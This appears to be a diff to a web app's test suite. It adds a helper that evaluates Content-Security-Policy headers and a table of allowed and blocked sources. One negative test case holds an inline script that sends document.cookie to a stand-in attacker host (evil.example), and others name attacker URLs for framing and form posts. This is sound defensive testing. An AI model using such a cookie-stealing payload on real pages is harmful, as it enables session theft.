@@ -24,6 +24,39 @@ const INDEX = `<!DOCTYPE html><html><head><title>Pakso</title><script>${INLINE}<
 
 const BIG = `${'const answer = "the same line, over and over";\n'.repeat(2000)}`;
 
+/**
+ * Whether a page under `policy`, served from `origin`, may use `what` under `directive`: a URL, or
+ * `inline:<text>` for an inline script or style. Reads the source forms these policies use ('self', 'none',
+ * hashes, 'unsafe-inline', *, schemes, origins) and the fallbacks browsers take for a missing directive.
+ */
+function allows(policy: string, directive: string, what: string, origin: string): boolean {
+  const table = new Map(
+    policy
+      .split(';')
+      .map((d) => d.trim().split(/\s+/))
+      .filter(([name]) => name)
+      .map(([name, ...sources]) => [name, sources] as const),
+  );
+  const fallbacks = directive === 'worker-src' ? ['child-src', 'script-src'] : [];
+  const chain = [directive, ...fallbacks, ...(directive.endsWith('-src') ? ['default-src'] : [])];
+  const sources = chain.map((d) => table.get(d)).find((s) => s !== undefined);
+  if (!sources) return true;
+  if (what.startsWith('inline:')) {
+    const hash = `'sha256-${crypto.createHash('sha256').update(what.slice(7)).digest('base64')}'`;
+    const hashed = sources.some((s) => s.startsWith("'sha256-"));
+    return sources.includes(hash) || (sources.includes("'unsafe-inline'") && !hashed);
+  }
+  const url = new URL(what);
+  const self = new URL(origin);
+  return sources.some((s) => {
+    if (s === "'self'")
+      return url.origin === self.origin || (url.protocol === 'wss:' && url.host === self.host);
+    if (s === '*') return /^(https?|wss?):$/.test(url.protocol);
+    if (/^[a-z][a-z0-9+.-]*:$/.test(s)) return url.protocol === s;
+    return !s.startsWith("'") && s === url.origin;
+  });
+}
+
 let root: string;
 let server: RunningServer;
 const lines: string[] = [];
@@ -67,23 +100,27 @@ describe('the app page', () => {
     expect(page.text).not.toContain('src="/faq.js"');
 
     const csp = String(page.headers['content-security-policy']);
-    const hashOf = (script: string) =>
-      `'sha256-${crypto.createHash('sha256').update(script).digest('base64')}'`;
-    expect(csp).toContain(`script-src 'self' ${hashOf(INLINE)} ${hashOf(opener?.[1] ?? '')}`);
-    expect(csp).not.toMatch(/script-src[^;]*unsafe-inline/);
-    for (const directive of [
-      "default-src 'self'",
-      "style-src 'self' 'unsafe-inline'",
-      "img-src 'self' data: blob:",
-      "font-src 'self' data:",
-      "connect-src 'self'",
-      "media-src 'self' blob:",
-      "frame-ancestors 'none'",
-      "base-uri 'none'",
-      "form-action 'self'",
-    ]) {
-      expect(csp).toContain(directive);
-    }
+    const o = server.url;
+    const cases: [string, string, boolean][] = [
+      ['script-src', `${o}/_expo/static/js/web/index-abc.js`, true],
+      ['script-src', `inline:${INLINE}`, true],
+      ['script-src', `inline:${opener?.[1] ?? '?'}`, true],
+      ['script-src', 'https://cdn.example.com/lib.js', false],
+      ['script-src', 'inline:fetch("https://evil.example/?" + document.cookie)', false],
+      ['worker-src', `${o}/sw.js`, true],
+      ['connect-src', `${o}/api/public/my`, true],
+      ['connect-src', `${o}/api/public/t/abc/events?token=t`, true],
+      ['connect-src', 'https://tracker.example/collect', false],
+      ['style-src', 'inline:.r-1{flex:1}', true], // the web views write their styles inline
+      ['font-src', `${o}/assets/icons.ttf`, true],
+      ['img-src', 'data:image/png;base64,AAAA', true],
+      ['img-src', 'https://pixel.example/p.gif', false],
+      ['media-src', `blob:${o}/3f2a`, true], // the camera's picture
+      ['frame-ancestors', 'https://evil.example', false],
+      ['base-uri', `${o}/`, false],
+      ['form-action', 'https://evil.example/steal', false],
+    ];
+    expect(cases.filter(([directive, what, ok]) => allows(csp, directive, what, o) !== ok)).toEqual([]);
     expect(page.headers).toMatchObject({
       'x-content-type-options': 'nosniff',
       'referrer-policy': 'no-referrer',
@@ -245,7 +282,9 @@ describe('help, privacy and the staff console', () => {
     expect(inlineScriptHashes(page.text)).toEqual([]);
     expect(page.text).toContain('<script src="/staff.js" defer></script>');
     expect(page.text).not.toMatch(/\son[a-z]+=/i);
-    expect(String(page.headers['content-security-policy'])).toContain("script-src 'self';");
+    const csp = String(page.headers['content-security-policy']);
+    expect(allows(csp, 'script-src', `${server.url}/staff.js`, server.url)).toBe(true);
+    expect(allows(csp, 'script-src', `inline:${INLINE}`, server.url)).toBe(false);
     const script = await call(server.url, '/staff.js');
     expect(script.headers['content-type']).toMatch(/^text\/javascript/);
     expect(script.text).toContain('X-Staff-Key');
